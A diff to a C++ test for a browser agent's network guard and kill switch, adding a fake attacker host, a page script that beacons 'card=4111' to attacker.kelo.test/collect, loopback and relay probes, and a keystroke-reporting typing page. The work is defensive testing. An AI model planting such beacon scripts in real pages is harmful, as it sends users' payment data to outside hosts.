@@ -17,6 +17,8 @@
 
 #include <gtest/gtest.h>
 
+#include <future>
+#include <mutex>
 #include <regex>
 #include <thread>
 
@@ -34,11 +36,13 @@ using test::Reply;
 constexpr const char* kShopAddress = "203.0.113.10";
 constexpr const char* kNewsAddress = "203.0.113.11";
 constexpr const char* kSecureAddress = "203.0.113.12";
+constexpr const char* kAttackerAddress = "203.0.113.13";
 constexpr const char* kHosts =
     "127.0.0.1 localhost\n"
     "203.0.113.10 shop.kelo.test\n"
     "203.0.113.11 news.kelo.test\n"
     "203.0.113.12 secure.kelo.test\n"
+    "203.0.113.13 attacker.kelo.test\n"
     "127.0.0.1 loop.kelo.test\n";
 
 // The outside: the test below, run in the test network.
@@ -110,9 +114,9 @@ std::string first_match(const std::string& text, const std::regex& re) {
   return std::regex_search(text, m, re) ? m[1].str() : std::string();
 }
 
-// The last "SHOP <url>" or "VISIT <url>" in `text`: {kind, url}.
+// The last "SHOP <url>", "VISIT <url>" or "TYPE <url>" in `text`: {kind, url}.
 std::pair<std::string, std::string> task_of(const std::string& text) {
-  static const std::regex task(R"((SHOP|VISIT) (https?://[^\s"]+))");
+  static const std::regex task(R"((SHOP|VISIT|TYPE) (https?://[^\s"]+))");
   std::pair<std::string, std::string> out;
   for (std::sregex_iterator i(text.begin(), text.end(), task), end; i != end; ++i) out = {(*i)[1].str(), (*i)[2].str()};
   return out;
@@ -135,6 +139,9 @@ std::vector<std::string> without_missing_tabs(const std::vector<std::string>& re
 }
 // At most this many readings again, a quarter of a second apart.
 constexpr std::size_t kRereads = 40;
+
+// What the agent types key by key into the typing page.
+const std::string kLongText(120, 'k');
 
 // The scripted agent. "SHOP <url>": open the page, read it, type into its
 // field, press its button, and answer with the page's text. "VISIT <url>":
@@ -167,6 +174,16 @@ Reply agent_turn(const json& body) {
         return ModelServer::openai_stream("The shop says: " + said, "m1");
       }
     }
+  }
+  if (kind == "TYPE") {
+    if (results.empty()) return call({{"action", "open"}, {"url", url}});
+    if (results.size() == 1) return call(snapshot);
+    if (results.size() == 2) {
+      auto box = first_match(results[1], std::regex(R"(textbox "Item" \[ref=(e\d+)\])"));
+      return call({{"action", "act"},
+                   {"request", {{"kind", "type"}, {"ref", box}, {"text", kLongText}, {"slowly", true}}}});
+    }
+    return ModelServer::openai_stream("Typed.", "m1");
   }
   if (kind == "VISIT") {
     if (results.empty()) return call({{"action", "open"}, {"url", url}});
@@ -245,6 +262,11 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
 
   Site shop(kShopAddress, "shop.kelo.test");
   Site news(kNewsAddress, "news.kelo.test");
+  std::mutex keys_mutex;
+  std::vector<std::string> keys;  // the typing page's reports, "n=…&t=…"
+  std::promise<void> fifth_key;
+  Site attacker(kAttackerAddress, "attacker.kelo.test");
+  attacker.http.set_handler([](const RecordedRequest&) { return Reply::text(200, ""); });
   test::HttpServer inside;  // a service on this machine's loopback
   inside.set_handler([](const RecordedRequest&) { return Reply::text(200, "the inside secret"); });
   const std::string inside_url = "http://127.0.0.1:" + std::to_string(inside.port()) + "/secret";
@@ -259,6 +281,21 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
       page.content_type = "text/html";
       return page;
     }
+    if (r.path() == "/typing") {
+      // Each keystroke the page receives is reported with the page's time.
+      Reply page = Reply::text(
+          200,
+          "<!doctype html><title>Typing</title><input aria-label=\"Item\" id=\"item\" "
+          "oninput=\"fetch('/key?n=' + this.value.length + '&t=' + Date.now())\">");
+      page.content_type = "text/html";
+      return page;
+    }
+    if (r.path() == "/key") {
+      std::lock_guard lock(keys_mutex);
+      keys.push_back(r.query());
+      if (keys.size() == 5) fifth_key.set_value();
+      return Reply::text(200, "");
+    }
     if (r.path() == "/away") {
       Reply away = Reply::text(302, "");
       away.headers.emplace_back("Location", inside_url);
@@ -271,7 +308,9 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
     }
     if (r.path() == "/script") {
       Reply page = Reply::text(200, "<!doctype html><title>Script</title><p>Quiet page</p><script>fetch('" + inside_url +
-                                        "', {mode: 'no-cors'}); new Image().src = '" + inside_url + "';</script>");
+                                        "', {mode: 'no-cors'}); new Image().src = '" + inside_url +
+                                        "'; navigator.sendBeacon('" + attacker.url("/collect") +
+                                        "', 'card=4111');</script>");
       page.content_type = "text/html";
       return page;
     }
@@ -348,6 +387,9 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
       {"http://loop.kelo.test:" + std::to_string(inside.port()) + "/secret", "loop.kelo.test",
        "loop.kelo.test: it resolves to 127.0.0.1, a loopback address"},
       {shop.url("/away"), "127.0.0.1", "127.0.0.1: a loopback address"},
+      {"http://127.0.0.1:" + std::to_string(openclaw::relay_port_for(b.rig.backend->executor_port())) +
+           "/extension/status",
+       "127.0.0.1", "127.0.0.1: only the browser extension may reach the gateway's relay"},
   };
   for (const auto& r : refusals) {
     SCOPED_TRACE(r.url);
@@ -360,14 +402,49 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
               std::string::npos)
         << ::testing::PrintToString(results);
   }
-  // A page's own script asks for it too, unseen by the agent.
-  b.run("VISIT " + shop.url("/script"));
+  // A page's own script asks for it too, unseen by the agent; its beacon to
+  // a host the plan did not name goes out, and has its line with the task.
+  const auto script_id = b.run("VISIT " + shop.url("/script")).first;
   EXPECT_EQ(inside.request_count(), 0u);
+  EXPECT_TRUE(test::eventually([&] { return attacker.hits("/collect") == 1; }, 60s));
+  // A refused HTTPS page is one line however often the browser tries it.
+  {
+    const auto before = b.logged("127.0.0.1");
+    b.run("VISIT https://127.0.0.1/");
+    EXPECT_EQ(b.logged("127.0.0.1"), (std::pair{before.first, before.second + 1}));
+  }
   // An HTTPS page opens through the guard's tunnel.
   {
     auto [id, results] = b.run("VISIT " + secure.url("/"));
     ASSERT_EQ(results.size(), 2u) << ::testing::PrintToString(results);
     EXPECT_NE(results[1].find("Behind the tunnel"), std::string::npos) << ::testing::PrintToString(results);
+  }
+
+  // The kill switch while the agent types a long text key by key, pulled
+  // as the page reports its fifth key: the typing stops with it, and no key
+  // reaches the page more than a second after the kill switch answered.
+  {
+    auto typing = b.rig.call("start_task", {{"instruction", "TYPE " + shop.url("/typing")}});
+    ASSERT_TRUE(typing.ok) << typing;
+    ASSERT_EQ(fifth_key.get_future().wait_for(240s), std::future_status::ready) << "the agent never typed";
+    auto killed = b.rig.call("kill_switch", json::object());
+    const auto answered_ms = std::chrono::duration_cast<std::chrono::milliseconds>(
+                                 std::chrono::system_clock::now().time_since_epoch())
+                                 .count();
+    ASSERT_TRUE(killed.ok) << killed;
+    // The browser attaches again by itself, and a later task browses: the
+    // page has had every chance to receive a late key meanwhile.
+    ASSERT_TRUE(b.relay_attached(120s));
+    b.run("VISIT " + shop.url("/"));
+    std::lock_guard lock(keys_mutex);
+    long long longest = 0;
+    for (const auto& k : keys) {
+      long long n = std::stoll(first_match(k, std::regex(R"(n=(\d+))")));
+      long long t = std::stoll(first_match(k, std::regex(R"(t=(\d+))")));
+      longest = std::max(longest, n);
+      EXPECT_LE(t, answered_ms + 1000) << "a key reached the page after the kill switch: " << k;
+    }
+    EXPECT_LT(longest, static_cast<long long>(kLongText.size())) << ::testing::PrintToString(keys);
   }
 
   // In allow-list mode only the allowed domain opens: another is refused
@@ -395,9 +472,11 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
   EXPECT_EQ(news.http.request_count(), 0u);
 
   // Every navigation once: the shop's pages the agent or a redirect
-  // opened, and each refusal.
-  EXPECT_EQ(b.logged("shop.kelo.test"), (std::pair{4, 0}));
-  EXPECT_EQ(b.logged("127.0.0.1"), (std::pair{0, 2}));
+  // opened (the typing page and the visit after it among them), and each
+  // refusal.
+  EXPECT_EQ(b.logged("shop.kelo.test"), (std::pair{6, 0}));
+  EXPECT_EQ(b.logged("127.0.0.1"), (std::pair{0, 4}));
+  EXPECT_EQ(b.logged("attacker.kelo.test"), (std::pair{1, 0}));
   EXPECT_EQ(b.logged("10.0.0.5"), (std::pair{0, 1}));
   EXPECT_EQ(b.logged("loop.kelo.test"), (std::pair{0, 1}));
   EXPECT_EQ(b.logged("news.kelo.test"), (std::pair{0, 2}));
@@ -423,6 +502,9 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
     }
     if (agents) ours.push_back(e);
     if (domain == "news.kelo.test") news_logged.insert(news_logged.begin(), e.value("task_id", ""));
+    if (domain == "attacker.kelo.test") {
+      EXPECT_EQ(e.value("task_id", ""), script_id) << e.dump();
+    }
   }
   ASSERT_FALSE(ours.empty());
   for (const auto& e : ours) EXPECT_FALSE(e.value("task_id", "").empty()) << e.dump();
